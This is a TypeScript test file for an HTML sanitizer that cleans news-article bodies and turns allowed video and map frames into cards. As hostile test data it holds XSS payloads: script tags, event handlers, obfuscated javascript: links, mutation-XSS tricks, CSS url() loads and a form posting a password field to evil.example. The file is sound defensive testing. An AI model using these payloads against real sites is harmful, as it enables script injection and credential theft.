import { isBodyLink } from './addressPolicy';
import { isAllowedEmbed } from './bodyEmbeds';
import { cleanNewsBody, newsBodyDocument } from './newsBody';
import { BODY_LOOK } from '../test-utils/bodyLook';

/**
 * A list of its own, not one imported from the cleaner: a tag newly let through there fails here
 * until it is added. Frames, scripts, styles and form fields are absent.
 */
const ARTICLE_TAGS = new Set(
  'a abbr address article aside b bdi blockquote br caption center cite code col colgroup dd del div dl dt em figcaption figure footer h1 h2 h3 h4 h5 h6 header hr i img ins kbd li main mark ol p pre q s section small span strike strong sub sup table tbody td tfoot th thead time tr u ul wbr'.split(
    ' ',
  ),
);

/** Every tag of the cleaned text, with its attributes as the view will read them. */
function tagsOf(html: string) {
  const tags: { name: string; attributes: Record<string, string> }[] = [];
  // Matches only strictly written tags, whose attributes have a double-quoted value or none. `<img
  // onerror=alert(1)>` does not match, so it stays in the leftover text, where `expectInert` finds
  // it.
  const text = html.replace(
    /<\/?([a-z][\w-]*)((?:\s+[a-z-]+(?:="[^"]*")?)*)\s*\/?>/gi,
    (_t, name: string, rest: string) => {
      const attributes: Record<string, string> = {};
      for (const [, key = '', value = ''] of rest.matchAll(/\s+([a-z-]+)(?:="([^"]*)")?/gi)) {
        // `&amp;` is decoded last, so that `&amp;lt;` becomes the text `&lt;` and is not decoded a
        // second time into `<`.
        attributes[key] = value
          .replace(/&quot;/g, '"')
          .replace(/&lt;/g, '<')
          .replace(/&gt;/g, '>')
          .replace(/&amp;/g, '&');
      }
      // Closing tags are recorded too, with no attributes, so their names are checked as well.
      tags.push({ name: name.toLowerCase(), attributes });
      return '';
    },
  );
  return { tags, text };
}

/** What no cleaned body may hold, whatever came in. */
function expectInert(html: string) {
  const { tags, text } = tagsOf(html);
  // Anything left that a browser could read as markup would be a tag that was not checked.
  expect(text).not.toMatch(/<[a-z!/?]/i);
  for (const { name, attributes } of tags) {
    expect(ARTICLE_TAGS).toContain(name);
    for (const [key, value] of Object.entries(attributes)) {
      expect(key).not.toMatch(/^on/);
      if (key === 'href') expect(value.startsWith('#') || isBodyLink(value)).toBe(true);
      if (key === 'src') expect(value).toMatch(/^https:\/\/[a-z0-9.-]+\//);
      if (key === 'style') expect(value).not.toMatch(/url|import|\\/i);
    }
  }
}

// Several links below are spelled so that a plain search for the scheme misses them: `&#106;` is
// the letter j, and `&#x09;` is a tab, which browsers drop from an address.
describe('cleaning a hostile body', () => {
  // Each body carries its attack with the word "alert" or the host evil.example, and
  // some text of its own that must still show.
  it.each([
    ['a script', '<p>Texto</p><script>alert(1)</script>'],
    ['an unclosed module script', '<p>Texto</p><SCRIPT type="module">alert(1)'],
    [
      'event handler attributes',
      '<p onclick="alert(1)">Texto</p><img src="https://x.org/a.png" onerror="alert(1)" ONLOAD=alert(1)><body onload=alert(1)>',
    ],
    [
      'javascript: links, however written',
      '<a href="javascript:alert(1)">Texto</a><a href=" JaVaScRiPt:alert(1)">b</a>' +
        '<a href="java&#x09;script:alert(1)">c</a><a href="&#106;avascript:alert(1)">d</a>' +
        '<a href="javascript&colon;alert(1)">e</a><a href="java&Tab;script:alert(1)">f</a>' +
        "<a href='vbscript:alert(1)'>g</a>",
    ],
    ['a data: link', '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">Texto</a>'],
    [
      'an intent: link',
      '<a href="intent://scan#Intent;scheme=zxing;package=evil.example;end">Texto</a>',
    ],
    ['a link with a user name', '<a href="https://orvane.edu@evil.example/">Texto</a>'],
    [
      'a meta refresh',
      '<meta http-equiv="refresh" content="0;url=https://evil.example/"><p>Texto</p>',
    ],
    [
      'svg with script',
      '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)"><text>alert</text></a></svg>' +
        '<svg onload="alert(1)"/><p>Texto</p>',
    ],
    [
      'frames, given as text or from anywhere',
      '<iframe srcdoc="<script>alert(1)</script>"></iframe><iframe src="https://evil.example/">alert</iframe>' +
        '<iframe src="https://www.youtube.com.evil.example/embed/abcdefgh"></iframe><p>Texto</p>',
    ],
    [
      'CSS url() and @import',
      '<style>@import url(https://evil.example/a.css); p{background:url(https://evil.example/b)}</style>' +
        '<p style="background-image:url(https://evil.example/c)">Texto</p>' +
        '<p style="color:red;background:u\\72l(https://evil.example/d)">x</p>' +
        '<p style="list-style:url(&quot;https://evil.example/e&quot;)">x</p>',
    ],
    [
      'a form that posts typed text',
      '<form action="https://evil.example/robado" method="post"><input name="clave" value="alert">' +
        '<button formaction="https://evil.example/">alert</button></form><p>Texto</p>',
    ],
    [
      'what loads or points elsewhere',
      '<base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/s.css">' +
        '<object data="https://evil.example/o"></object><embed src="https://evil.example/e">' +
        '<img src="http://evil.example/a.png"><img src="data:image/svg+xml,alert"><p>Texto</p>',
    ],
    [
      'attribute values that close their tag',
      '<a href="https://x.org/" title=\'"><script>alert(1)</script>\'>Texto</a>' +
        '<img alt="x" src="https://x.org/a.png"/onerror=alert(1)>' +
        '<p title="</p><script>alert(1)</script>">x</p>',
    ],
    [
      'markup a browser rereads (noscript, math)',
      '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>' +
        '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>' +
        '<p>Texto</p>',
    ],
    [
      'a comment hiding a script',
      '<!--><script>alert(1)</script>--><p>Texto</p><!-- <script>alert(1)</script> -->',
    ],
  ])('%s', (name, body) => {
    const cleaned = cleanNewsBody(body);
    // Checks the structure, while the word search below also catches remains left as plain text,
    // such as the content of a removed script.
    expectInert(cleaned);
    // Attribute text may say anything: it is only ever shown, never read as markup.
    const gone = name.startsWith('attribute values') ? /<script/i : /alert|evil\.example/i;
    expect(cleaned).not.toMatch(gone);
    // Without this, a cleaner that returned nothing would pass. Where the paragraph follows the
    // removed element, it also shows that the removal stopped in time.
    expect(cleaned).toContain('Texto');
  });
});

it('keeps what an article needs, as it was written', () => {
  const article =
    '<!DOCTYPE html><html><head><title>Aviso</title></head><body>' +
    '<h2 id="horarios">Horarios</h2><p>Del <strong>lunes</strong> al <em>viernes</em>,<br>de 8 a 20 h: a &lt; b &amp; c.</p>' +
    '<ul><li>Uno</li></ul><ol start="3"><li>Tres</li></ol>' +
    '<table><thead><tr><th scope="col">Día</th></tr></thead><tbody><tr><td colspan="2">Lunes</td></tr></tbody></table>' +
    '<figure><img src="https://www.orvane.edu/a.jpg" alt="Aula &aacute;" width="800"><figcaption>El aula</figcaption></figure>' +
    '<blockquote>Cita</blockquote><p style="text-align:center;position:fixed">Centro</p>' +
    '<p><a href="https://x.org/?a=1&amp;b=2">sitio</a> <a href="#horarios">arriba</a> <a href="tel:+5411">llamar</a> <a href="sms:+5411">sms</a></p>' +
    '</body></html>';
  expect(cleanNewsBody(article)).toBe(
    '<h2 id="horarios">Horarios</h2><p>Del <strong>lunes</strong> al <em>viernes</em>,<br>de 8 a 20 h: a &lt; b &amp; c.</p>' +
      '<ul><li>Uno</li></ul><ol start="3"><li>Tres</li></ol>' +
      '<table><thead><tr><th scope="col">Día</th></tr></thead><tbody><tr><td colspan="2">Lunes</td></tr></tbody></table>' +
      '<figure><img src="https://www.orvane.edu/a.jpg" alt="Aula &aacute;" width="800"><figcaption>El aula</figcaption></figure>' +
      '<blockquote>Cita</blockquote><p style="text-align:center">Centro</p>' +
      '<p><a href="https://x.org/?a=1&amp;b=2" target="_blank" rel="noopener noreferrer">sitio</a> ' +
      '<a href="#horarios">arriba</a> <a href="tel:+5411" target="_blank" rel="noopener noreferrer">llamar</a> <a>sms</a></p>',
  );
});

// Each row gives the frame, the address its card opens and the texts the card must show. Addresses
// are compared as they stand in the markup, so an ampersand is written `&amp;`. In the place map,
// `q=Rectorado+Orvane` becomes `query=Rectorado%20Orvane` and the `key` is left out; the `pb` map
// keeps its own address.
describe('frames from the allowed hosts become cards', () => {
  it.each([
    [
      '<iframe width="560" src="https://www.youtube.com/embed/dQw4w9WgXcQ?si=x" title="Acto &amp; más">Ver</iframe>',
      'https://www.youtube.com/watch?v=dQw4w9WgXcQ',
      [
        'youtube.com',
        'Acto &amp; más',
        '<img src="https://i.ytimg.com/vi/dQw4w9WgXcQ/hqdefault.jpg"',
      ],
    ],
    [
      '<iframe src="//www.youtube-nocookie.com/embed/dQw4w9WgXcQ"></iframe>',
      'https://www.youtube.com/watch?v=dQw4w9WgXcQ',
      ['youtube.com'],
    ],
    [
      '<iframe src="https://player.vimeo.com/video/76979871"></iframe>',
      'https://vimeo.com/76979871',
      ['vimeo.com'],
    ],
    [
      '<iframe src="https://www.google.com/maps/embed/v1/place?q=Rectorado+Orvane&amp;key=k"></iframe>',
      'https://www.google.com/maps/search/?api=1&amp;query=Rectorado%20Orvane',
      ['google.com/maps', 'Rectorado Orvane'],
    ],
    [
      '<iframe src="https://www.google.com/maps/embed?pb=!1m18"></iframe>',
      'https://www.google.com/maps/embed?pb=!1m18',
      ['google.com/maps'],
    ],
  ])('%s', (frame, opens, shows) => {
    const cleaned = cleanNewsBody(`<p>Antes</p>${frame}<p>Después</p>`);
    // Cards are held to the same rules as article text, so a preview image must come over https
    // too.
    expectInert(cleaned);
    expect(cleaned).toContain(`<a class="embed" href="${opens}" target="_blank"`);
    for (const text of shows) expect(cleaned).toContain(text);
    // `Ver` is the frame's fallback text, which the card replaces; a card label containing that
    // word would fail here as well.
    expect(cleaned).not.toContain('Ver');
    // Anchored at both ends: the card stands exactly where the frame was, with both neighbouring
    // paragraphs intact.
    expect(cleaned).toMatch(/^<p>Antes<\/p><a .*<\/a><p>Después<\/p>$/);
  });

  // Near misses of the accepted addresses: a watch page instead of an embed path, a host that only
  // ends or begins with the right name, plain http, a user name before the host, another path on
  // the same host, and a different scheme.
  it.each([
    'https://www.youtube.com/watch?v=dQw4w9WgXcQ',
    'https://evilyoutube.com/embed/dQw4w9WgXcQ',
    'https://youtube.com.evil.example/embed/dQw4w9WgXcQ',
    'http://www.youtube.com/embed/dQw4w9WgXcQ',
    'https://user@www.youtube.com/embed/dQw4w9WgXcQ',
    'https://www.google.com/search?q=x',
    'javascript:alert(1)//www.youtube.com/embed/x',
  ])('%s is dropped with what it holds', (src) => {
    // Exact equality shows that neither a card nor a bare link is left in place of the refused
    // frame.
    expect(cleanNewsBody(`<iframe src="${src}">Ver</iframe><p>Texto</p>`)).toBe('<p>Texto</p>');
  });

  it('follows the list the build sets', () => {
    // An entry is a host and the start of a path, without a scheme. The checks below show that
    // subdomains of the host match and other paths do not.
    const list = ['media.orvane.edu/player/'];
    expect(isAllowedEmbed('https://media.orvane.edu/player/1', list)).toBe(true);
    expect(isAllowedEmbed('https://cdn.media.orvane.edu/player/1', list)).toBe(true);
    expect(isAllowedEmbed('https://media.orvane.edu/other/1', list)).toBe(false);
    // A given list replaces the default one: this address is refused here, though the same embed
    // becomes a card above.
    expect(isAllowedEmbed('https://www.youtube.com/embed/dQw4w9WgXcQ', list)).toBe(false);
  });
});

it('puts the body in a page laid out for the phone, in the app type and colours', () => {
  const look = BODY_LOOK;
  const page = newsBodyDocument(
    '<html><head><meta name="viewport" content="width=980"></head><body><p>Hola</p><script>alert(1)</script>',
    look,
  );
  // The global match returns every viewport tag, so a one-element result proves that the body's
  // own `width=980` did not survive beside the page's.
  expect(page.match(/<meta name="viewport"[^>]*>/g)).toEqual([
    '<meta name="viewport" content="width=device-width, initial-scale=1">',
  ]);
  expect(page).toMatch(/^<!DOCTYPE html><html lang="es"><head><meta charset="utf-8">/);
  // Fixes only the start of the policy; directives after `script-src` can change without failing
  // this test.
  expect(page).toContain(
    "<meta http-equiv=\"Content-Security-Policy\" content=\"default-src 'none'; script-src 'none';",
  );
  expect(page).toContain('font-size:16px;line-height:1.5');
  expect(page).toContain('color:#000000');
  // `height:auto` keeps the proportions when a wide picture is narrowed to the screen.
  expect(page).toMatch(/img\{max-width:100%;height:auto\}/);
  // `display:block` lets the table scroll sideways within its own box, since overflow scrolling
  // does not work on an ordinary table box.
  expect(page).toMatch(/table\{display:block;max-width:100%;overflow-x:auto/);
  expect(page).toContain('<body><p>Hola</p></body></html>');
  // An empty body still gives a complete page.
  expect(newsBodyDocument('', look)).toContain('<body></body>');
});
